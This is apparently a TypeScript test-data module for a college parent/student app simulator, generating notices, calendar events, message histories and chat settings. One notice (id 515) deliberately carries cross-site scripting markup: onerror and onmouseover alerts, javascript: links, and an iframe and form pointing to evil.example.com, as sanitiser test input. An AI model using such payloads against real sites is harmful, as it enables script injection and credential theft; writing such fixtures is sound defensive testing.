// The notices family's records beyond the college's shared notices: notices with urgency, every
// audience and attachments of several kinds (a PDF, a picture, a Word file, a web link, and one
// hostile address), hostile markup in titles and bodies, dates from today back to weeks ago and
// one undated, one whose title is a word of the app's own (translated on the Hindi pages); the college calendar; the messages sent on the three channels; the popup survey
// invitation and the chat settings. Dated from the simulator's "today" and the college calendar
// (CALENDAR of shared-data.ts), so they never go stale and name the days the other records name.
import { addDays, dayText, fromYmd, ymd } from '../deterministic.ts';
import { CALENDAR, type ClassSubject, type NoticeRec, type StudentRec } from '../shared-data.ts';
import { rupees } from './fees-data.ts';

export type NoticeOut = Record<string, unknown>;

/** Notices for students and parents, in the field forms the ERP's notice module sends; the class notice is about a subject of the student's class. */
function extraNotices(today: Date, classSubject: ClassSubject | undefined): NoticeOut[] {
  const day = (n: number) => ymd(addDays(today, -n));
  const closed = CALENDAR.campusClosed === 1 ? 'tomorrow' : `on ${dayText(addDays(today, CALENDAR.campusClosed), true)}`;
  return [
    {
      id: 511, title: `Campus closed ${closed}: heavy rain warning`, description: `The college stays closed ${closed} because of the heavy rain warning. Online classes run as per the timetable.`,
      description_html: `<p>The college stays <b>closed ${closed}</b> because of the heavy rain warning.</p><p>Online classes run as per the timetable.</p>`,
      notice_date: day(0), posted_by: 'Principal', recipient_type: 'all', is_urgent: 1, attachment_url: 'notices/rain-advisory.jpg', attachment_name: 'Rain advisory.jpg',
    },
    {
      id: 512, title: 'Revised bus routes', description: 'Routes 3 and 7 change from Monday. See the new stops on the transport page.', description_html: null,
      notice_date: day(2), posted_by: 'Transport Office', recipient_type: 'parents', priority: 'High', attachment_url: 'https://www.example.org/bus-routes', attachment_name: 'New bus routes',
    },
    {
      id: 513, title: 'Scholarship application form', description: 'Fill in the attached form and hand it in at the office by the 20th.', description_html: null,
      notice_date: day(4), posted_by: 'Scholarship Cell', recipient_type: 'students', attachment_url: 'notices/scholarship-form.docx', attachment_name: 'Scholarship form.docx',
    },
    {
      id: 514, title: `Class test in ${classSubject?.name ?? 'the first subject'}`, description: 'A class test on the second unit is held in the second lecture on Thursday.', description_html: null,
      notice_date: day(6), posted_by: classSubject?.teacher_name || 'Class teacher', recipient_type: 'class', priority: 'normal',
    },
    {
      // Markup typed into the title, and an attachment address that must never run.
      id: 515, title: '<img src=x onerror="alert(5)">Exam hall rules', description: 'Mobile phones are not allowed in the examination hall.',
      description_html: '<p onmouseover="alert(6)">Mobile phones are <u>not allowed</u> in the examination hall.</p><a href="javascript:alert(7)">Read the rules</a><iframe src="https://evil.example.com"></iframe><form action="https://evil.example.com"><input name="p"></form>',
      notice_date: day(8), posted_by: 'Examination Cell', recipient_type: 'all', attachment_url: 'javascript:alert(8)', attachment_name: 'Rules.pdf',
    },
    {
      id: 516, title: 'Annual day photographs', description: 'The photographs of the annual day are on display in the library.', description_html: null,
      notice_date: day(45), posted_by: 'Cultural Committee', recipient_type: 'all',
    },
    { id: 517, title: 'College prospectus available', description: 'Copies of the new prospectus are available at the office.', description_html: null, notice_date: null, posted_by: 'Office', recipient_type: 'all' },
    // A title typed in the ERP that is also one of the app's own words: the Hindi pages show it in Hindi.
    {
      id: 518, title: 'Datesheet', description: 'The datesheet of the sessional examinations is on the notice board outside the office.', description_html: null,
      notice_date: day(11), posted_by: 'Examination Cell', recipient_type: 'students',
    },
  ];
}

/** The notices a student sees, newest first, undated last: the college's notices for students, then the family's own. */
export function noticesFor(shared: readonly NoticeRec[], today: Date, s: StudentRec, classSubject: ClassSubject | undefined): NoticeOut[] {
  const own = shared.filter((n) => (n.audience === 'all' || n.audience === 'students') && (!n.class_ids.length || n.class_ids.includes(s.class_id)));
  const list: NoticeOut[] = [...own.map((n) => ({ ...n })), ...extraNotices(today, classSubject)];
  const date = (n: NoticeOut) => (typeof n.notice_date === 'string' ? n.notice_date : '');
  return list.sort((a, b) => date(b).localeCompare(date(a)));
}

export type EventOut = Record<string, unknown>;

/**
 * The college calendar around today: events of several kinds (one over three days, one on now,
 * one past, one undated), a semester vacation ahead and the holidays within four months. Today itself
 * is a class day: nothing closes the college on it.
 */
export function calendarEvents(today: Date, holidays: readonly { date: string; name: string }[]): EventOut[] {
  const at = (n: number) => ymd(addDays(today, n));
  const C = CALENDAR;
  const events: EventOut[] = [
    { id: 801, title: 'Guest lecture on drug safety', start_date: at(C.guestLecture), end_date: at(C.guestLecture), start_time: '11:00:00', venue: 'Seminar Hall', description: '<p>By <b>Dr. R. Mehta</b>, drug regulatory affairs.</p>', type: 'academic_event' },
    { id: 802, title: 'Annual sports meet', start_date: at(C.sportsMeet), end_date: at(C.sportsMeet + C.sportsMeetDays - 1), start_time: '08:30:00', location: 'College ground', description: 'Track and field events; register with the sports teacher.', event_type: 'sports' },
    { id: 803, title: 'Orientation for new students', start_date: at(-20), end_date: at(-20), start_time: '10:00:00', location: 'Auditorium', category: 'orientation' },
    { id: 804, title: 'Semester vacation', start_date: at(C.semesterBreakFrom), end_date: at(C.semesterBreakTo), type: 'break' },
    { id: 805, title: 'Alumni meet (date to be announced)', description: 'Details will follow.', type: 'meet' },
    { id: 806, title: 'Pharmacy week poster exhibition', start_date: at(C.pharmacyWeekFrom), end_date: at(C.pharmacyWeekTo), location: 'Library foyer', description: 'Posters by the students on medicines and health.', type: 'celebration' },
  ];
  const near = holidays.filter((h) => Math.abs(new Date(h.date).getTime() - today.getTime()) < 120 * 86_400_000);
  return [...events, ...near.map((h, i) => ({ id: 900 + i, title: h.name, start_date: h.date, type: 'holiday' }))];
}

/** The events that run on a day (a dated event whose span holds it). */
export const eventsOn = (events: readonly EventOut[], date: string): EventOut[] =>
  events.filter((e) => typeof e.start_date === 'string' && e.start_date <= date && String(e.end_date ?? e.start_date) >= date);

/** The events still to come or on now, soonest first. */
export const eventsAhead = (events: readonly EventOut[], date: string): EventOut[] =>
  events.filter((e) => typeof e.start_date === 'string' && String(e.end_date ?? e.start_date) >= date).sort((a, b) => String(a.start_date).localeCompare(String(b.start_date)));

/** What the college's messages say about one student: made from the student's records. */
export interface MessageFacts {
  studentName: string;
  /** the family's phone and e-mail address the college writes to */
  mobile: string;
  email: string;
  /** the student's last day marked absent ("YYYY-MM-DD"), if any */
  lastAbsence: string | null;
  /** the nearest unpaid fee: its invoice title, what is left and its due date */
  fee: { title: string; amount: number; due: string } | null;
  /** whether the student's class goes on the industrial visit (the B.Pharm classes) */
  industrialVisit: boolean;
}

/** The messages of one channel under the key the ERP uses for it, newest first. */
export function channelHistory(channel: string, today: Date, f: MessageFacts): Record<string, unknown> {
  const at = (n: number, h: number) => `${ymd(addDays(today, -n))} ${String(h).padStart(2, '0')}:15:00`;
  const midnight = addDays(today, 0);
  const daysAgo = (date: string) => Math.round((midnight.getTime() - fromYmd(date).getTime()) / 86_400_000);
  if (channel === 'sms') {
    const sms: Record<string, unknown>[] = [];
    if (f.lastAbsence) {
      const ago = Math.max(0, daysAgo(f.lastAbsence));
      const when = ago === 0 ? 'today' : `on ${dayText(addDays(today, -ago))}`;
      sms.push({ id: 1, template_name: 'Absence alert', message: `Dear parent, ${f.studentName} was absent ${when}. - Vyn College`, status: 'delivered', sent_at: at(ago, 11), mobile: f.mobile });
    }
    if (f.fee) {
      // sent three days before the due date, or yesterday for a date that near
      const ago = Math.max(1, 3 + daysAgo(f.fee.due));
      sms.push({ id: 2, template_name: 'Fee reminder', message: `${rupees(f.fee.amount)} of the ${f.fee.title.toLowerCase()} is due on ${dayText(fromYmd(f.fee.due))}.`, status: 'failed', sent_at: at(ago, 9), mobile: f.mobile });
    }
    return { sms_history: sms.sort((a, b) => String(b.sent_at).localeCompare(String(a.sent_at))) };
  }
  if (channel === 'mail') {
    return {
      history: [
        { id: 11, subject: 'Sessional examination schedule', body: '<p>Dear parent,</p><p>The   schedule is <b>attached</b>.</p>', delivery_status: 'sent', created_at: at(1, 14), email: f.email },
        // No subject: headed by the channel's name.
        { id: 12, body: 'Your login details for the parent app were updated.', delivery_status: 'pending', created_at: at(9, 10), to: f.email },
      ],
    };
  }
  if (channel === 'whatsapp') {
    const recipient = `+91 ${f.mobile.slice(0, 5)} ${f.mobile.slice(5)}`;
    const message = f.industrialVisit
      ? { id: 21, title: 'Industrial visit', message_content: 'The bus leaves at 7:30 AM sharp on Friday.', status: 'read', date: at(3, 18), recipient }
      : { id: 22, title: 'Annual sports meet', message_content: `The sports meet begins on ${dayText(addDays(today, CALENDAR.sportsMeet))} at 8:30 AM on the college ground.`, status: 'read', date: at(3, 18), recipient };
    return { messages: [message] };
  }
  return { history: [] };
}

/** The survey the college invites to from the app. */
export const SURVEY_INVITE = Object.freeze({ token: 'svy-teaching-2026', title: 'Teaching feedback', description: '<p>Tell us how this <b>semester</b> went.</p>' });

/** The college's chat settings. */
export const CHAT_CONFIG = Object.freeze({ enabled: true, teacher_parent_enabled: true, teacher_student_enabled: false, unsend_window_minutes: 10 });
